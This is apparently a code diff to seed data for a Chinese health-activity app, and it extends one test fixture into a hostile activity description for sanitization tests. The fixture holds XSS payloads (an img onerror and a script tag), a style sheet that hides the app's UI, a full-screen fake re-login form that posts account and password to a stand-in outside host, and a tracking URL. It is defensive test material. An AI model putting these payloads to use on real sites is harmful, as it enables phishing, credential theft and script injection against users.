@@ -100,14 +100,24 @@ function seed(): Activity[] {
     make({ name: '糖尿病饮食健康讲座', from: 0, days: 2, by: wangli.id, type: 'HDHDLX02', activityPlace: '西湖店' }),
     make({ name: '会员日积分双倍', from: 10, days: 1, by: zhangwei.id, type: 'HDHDLX03', activitySource: 'HDLY01' }),
     make({ name: '高血压免费筛查', from: 6, days: 3, by: zhangwei.id, type: 'HDHDLX04', activitySource: 'HDLY02' }),
-    // A script and an event attribute in a description must never run on the detail.
+    // A description as an attacker writes it: a script and an event attribute that must never
+    // run, a sign-in form laid over the whole app that posts outside, a style sheet restyling
+    // the app and a style loading an outside address. The detail shows only the text and the link.
     make({
       name: '骨密度检测周',
       from: 1,
       days: 5,
       by: wangli.id,
       type: 'HDHDLX04',
-      activityContent: '<p>骨密度免费检测</p><img src="x" onerror="window.__activityXss=1"><script>window.__activityXss=2</script>',
+      activityContent: [
+        '<p>骨密度免费检测</p><img src="x" onerror="window.__activityXss=1"><script>window.__activityXss=2</script>',
+        '<style>body{background:#000 !important}.van-tabbar{display:none !important}</style>',
+        '<div style="position:fixed;top:0;left:0;z-index:99999;width:100%;height:100%;background-color:#fff">',
+        '<form action="https://outside.test/collect" method="post"><p>登录已过期，请重新登录</p>',
+        '<input name="account" placeholder="账号"><input type="password" name="password" placeholder="密码">',
+        '<button type="submit">重新登录</button></form></div>',
+        '<p style="background-color:url(https://outside.test/track.png);color:#c00">详情请见<a href="https://www.example.com/bone">检测须知</a></p>',
+      ].join(''),
     }),
     ...Array.from({ length: 7 }, (_, i) =>
       make({ name: `社区健康行第${i + 1}站`, from: 12 + i * 3, days: 1, by: i % 2 ? zhangwei.id : wangli.id, type: 'HDHDLX01' }),
